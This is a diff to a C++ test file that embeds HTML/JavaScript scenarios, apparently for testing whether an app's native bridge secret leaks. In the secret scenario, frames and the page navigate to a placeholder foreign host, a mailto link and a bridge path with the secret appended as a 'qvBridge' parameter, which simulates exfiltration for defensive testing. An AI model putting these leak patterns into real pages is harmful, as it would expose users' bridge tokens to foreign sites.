@@ -259,18 +259,24 @@ constexpr std::string_view link_frame_page = R"html(<!doctype html>
 )html";
 
 // Frames (foreign, sandboxed, same-origin) navigate themselves to mail, telephone and plain web
-// addresses; once all have tried, the page navigates itself to a foreign marker page.
+// addresses; once all have tried, the page navigates itself to `last` (when given) and then, once
+// that has been asked about, to a foreign marker page.
 constexpr std::string_view frames_scenario = R"html(
 <script>
-  function leaveFrames(targets, marker) {
+  function leaveFrames(targets, marker, last) {
     const bases = { foreign: "https://__FOREIGN__/frame/leave", sandboxed: "/frame/leave", same: "/frame/leave" };
     let left = 0, total = 0;
     window.addEventListener("message", (event) => {
       if (!event.data || !event.data.left) return;
-      if (++left === total) {
-        report("frames-left", { count: String(left) });
-        location.href = "https://__FOREIGN__/page?marker=" + marker;
-      }
+      if (++left !== total) return;
+      const toMarker = () => { location.href = "https://__FOREIGN__/page?marker=" + marker; };
+      // A navigation that starts ends the page's requests still under way: the report goes out first.
+      const query = new URLSearchParams({ event: "frames-left", mark: pageMark, count: String(left) });
+      fetch("/report?" + query.toString(), { cache: "no-store" }).finally(() => {
+        if (!last) return toMarker();
+        location.href = last;
+        afterBridgeRequests(toMarker);
+      });
     });
     for (const [kind, base] of Object.entries(bases)) {
       targets.forEach((to, i) => {
@@ -313,8 +319,8 @@ constexpr std::string_view secret_scenario = R"html(
     report("secret-tried", { learned: String(secret !== "unbekannt") });
     const dotted = "https://" + location.hostname + "./windows-app/native/window/state/?sourceTab=main&qvBridge=";
     leaveFrames([dotted + secret, "https://__FOREIGN__/page?qvBridge=" + secret,
-                 "mailto:x@example.org?qvBridge=" + secret, "http://__FOREIGN__/?qvBridge=" + secret], "secret");
-    location.href = dotted + secret;
+                 "mailto:x@example.org?qvBridge=" + secret, "http://__FOREIGN__/?qvBridge=" + secret], "secret",
+                dotted + secret);
   }));
 </script>)html";
 
